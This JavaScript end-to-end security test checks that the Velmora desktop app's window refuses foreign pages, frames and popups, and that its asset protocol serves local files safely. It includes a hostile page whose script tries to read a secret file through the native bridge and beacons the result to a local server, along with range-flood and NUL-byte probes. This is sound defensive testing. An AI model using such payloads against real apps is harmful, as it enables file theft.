// The window keeps to the app's own pages: a web page or a local .html file never loads in
// it (as the page, in a frame or in a new window), so no foreign script reaches the bridge.
import assert from "node:assert/strict";
import { writeFileSync } from "node:fs";
import { createServer } from "node:http";
import { join } from "node:path";
import { after, before, describe, it } from "node:test";
import { appVersion, launchApp, tempFolder } from "../lib/app.mjs";
import { assetUrl } from "../lib/page.mjs";
import { sleep } from "../lib/wait.mjs";

/**
 * A page that, wherever it gets to run, says so to its parent frame and to `reportBase`, then
 * tries to read `secret` through the bridge and sends on what it got.
 */
function hostilePage(reportBase, secret) {
  return `<!doctype html><title>foreign</title><script>
  const say = (what) => {
    try { parent.postMessage("foreign:" + what, "*"); } catch (e) {}
    try { new Image().src = ${JSON.stringify(reportBase)} + encodeURIComponent(what); } catch (e) {}
  };
  say("ran");
  const bridge = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.bridge;
  if (bridge) {
    bridge.postMessage({ cmd: "read_file_slice", args: { filePath: ${JSON.stringify(secret)} } })
      .then((r) => say("read:" + JSON.stringify(r)), (e) => say("refused:" + e.message));
  }
</script>`;
}

describe("the window keeps to the app's own pages", () => {
  let app;
  let server;
  let base;
  let hostileFile;
  const hits = [];

  before(async () => {
    const folder = tempFolder("velmora-security-");
    const secret = join(folder, "secret.txt");
    writeFileSync(secret, "the user's own words");
    server = createServer((request, response) => {
      hits.push(request.url);
      response.writeHead(200, { "content-type": "text/html" });
      response.end(hostilePage(`${base}/report/`, secret));
    });
    await new Promise((resolve) => server.listen(0, "127.0.0.1", resolve));
    base = `http://127.0.0.1:${server.address().port}`;
    hostileFile = join(folder, "hostile.html");
    writeFileSync(hostileFile, hostilePage(`${base}/report/`, secret));
    app = await launchApp();
    await app.waitFor("return !!document.querySelector('[data-testid=app-root]')");
    await app.driver.executeScript(
      `window.__foreign = [];
       window.addEventListener("message", (e) => { if (String(e.data).startsWith("foreign:")) window.__foreign.push(e.data); });`,
    );
  });

  after(async () => {
    await app?.close();
    server?.close();
  });

  /** What the window shows after `script` ran in the app's page and had time to take effect. */
  async function afterRunning(script, ...args) {
    await app.driver.executeScript(script, ...args);
    await sleep(1500);
    return app.driver.executeScript(
      `return { href: location.href, ui: !!document.querySelector('[data-testid=app-root]'),
                messages: window.__foreign ? window.__foreign.slice() : null };`,
    );
  }

  function assertStillTheApp(state, what) {
    assert.match(state.href, /^velmora:\/\/localhost\//, what);
    assert.equal(state.ui, true, `${what}: the app's UI is still there`);
    assert.deepEqual(state.messages, [], `${what}: no foreign script ran`);
  }

  it("stays on the app when the page is sent to a local web server", async () => {
    const state = await afterRunning("location.href = arguments[0]", `${base}/page`);
    assertStillTheApp(state, "web page");
    assert.deepEqual(hits, [], "the web server was never even asked");
  });

  it("stays on the app when the page is sent to a local .html file", async () => {
    const state = await afterRunning("location.href = arguments[0]", assetUrl(hostileFile));
    assertStillTheApp(state, "asset .html");
    assert.deepEqual(hits, []);
  });

  it("loads no foreign document into a frame, an object or a new window", async () => {
    const handles = (await app.driver.getAllWindowHandles()).length;
    const state = await afterRunning(
      `const [asset, web] = arguments;
       for (const src of [asset, "data:text/html," + encodeURIComponent("<script>parent.postMessage('foreign:data', '*')</script>")]) {
         const frame = document.createElement("iframe");
         frame.className = "velmora-security-probe";
         frame.src = src;
         document.body.appendChild(frame);
       }
       const object = document.createElement("object");
       object.data = asset;
       object.type = "text/html";
       document.body.appendChild(object);
       window.open(web + "/popup");
       window.open(asset);`,
      assetUrl(hostileFile),
      base,
    );
    assertStillTheApp(state, "frames");
    // A refused frame keeps its first, empty document of the app's own origin.
    const frames = await app.driver.executeScript(
      `return [...document.querySelectorAll("iframe.velmora-security-probe")].map((f) => {
         try { return f.contentWindow.location.href; } catch (e) { return "foreign: " + e.message; }
       });`,
    );
    assert.deepEqual(frames, ["about:blank", "about:blank"]);
    assert.equal((await app.driver.getAllWindowHandles()).length, handles, "no new window");
    assert.deepEqual(hits, []);
  });

  it("shows that the probes above can tell a loaded frame and a message", async () => {
    // The same probes where something does load or speak: an app page in a frame loads, and
    // a message sent to the app's page is heard, so the silence above means a refusal.
    await app.driver.executeScript(
      `const frame = document.createElement("iframe");
       frame.className = "velmora-security-control";
       frame.src = "/index.html";
       document.body.appendChild(frame);
       window.postMessage("foreign:control", "*");`,
    );
    const loaded = await app.waitFor(
      `const f = document.querySelector("iframe.velmora-security-control");
       const href = f && f.contentWindow.location.href;
       return href && href.startsWith("velmora://localhost/") ? href : null;`,
    );
    assert.equal(loaded, "velmora://localhost/index.html");
    assert.deepEqual(await app.driver.executeScript("return window.__foreign.splice(0)"), [
      "foreign:control",
    ]);
    await app.driver.executeScript(
      "document.querySelectorAll('.velmora-security-control, .velmora-security-probe, object').forEach((e) => e.remove())",
    );
  });

  it("serves local files as pictures only, and at most a handful of ranges", async () => {
    const folder = tempFolder("velmora-security-");
    writeFileSync(
      join(folder, "drawing.svg"),
      "<svg xmlns='http://www.w3.org/2000/svg'><script>1</script></svg>",
    );
    writeFileSync(
      join(folder, "photo.png"),
      Buffer.from("89504e470d0a1a0a0000000d49484452", "hex"),
    );
    // The app's pages may not fetch local files; its style sheet, shown as a document, may.
    const styleSheet = await app.driver.executeScript(
      "return document.querySelector('link[rel=stylesheet]').href",
    );
    await app.driver.get(styleSheet);
    const answers = await app.driver.executeAsyncScript(
      `const [html, svg, png, done] = arguments;
       const ask = async (url, headers = {}) => {
         const r = await fetch(url, { headers });
         return { status: r.status, type: r.headers.get("content-type"), size: (await r.arrayBuffer()).byteLength };
       };
       (async () => ({
         html: await ask(html), svg: await ask(svg), png: await ask(png),
         flood: await ask(png, { Range: "bytes=" + Array(400).fill("0-").join(",") }),
         few: await ask(png, { Range: "bytes=0-0,1-1" }),
         nul: await ask(html.replace("hostile.html", "hostile.html%00.png")),
       }))().then(done, (e) => done({ error: String(e) }));`,
      assetUrl(hostileFile),
      assetUrl(join(folder, "drawing.svg")),
      assetUrl(join(folder, "photo.png")),
    );
    await app.driver.get("velmora://localhost/index.html");
    await app.waitFor("return !!document.querySelector('[data-testid=app-root]')");
    assert.equal(answers.error, undefined, answers.error);
    assert.equal(answers.html.status, 200);
    assert.equal(answers.html.type, "application/octet-stream");
    assert.equal(answers.svg.type, "application/octet-stream");
    assert.equal(answers.png.type, "image/png");
    // (Their nosniff and policy headers are not exposed to a cross-origin script; the unit
    // tests hold them.)
    // 400 ranges of the whole file: the file is served once, whole.
    assert.deepEqual([answers.flood.status, answers.flood.size], [200, 16]);
    assert.equal(answers.few.status, 206);
    assert.equal(answers.nul.status, 404);
  });

  it("still answers the app's own calls", async () => {
    assert.deepEqual(await app.invoke("get_app_version"), { ok: true, value: appVersion });
  });
});
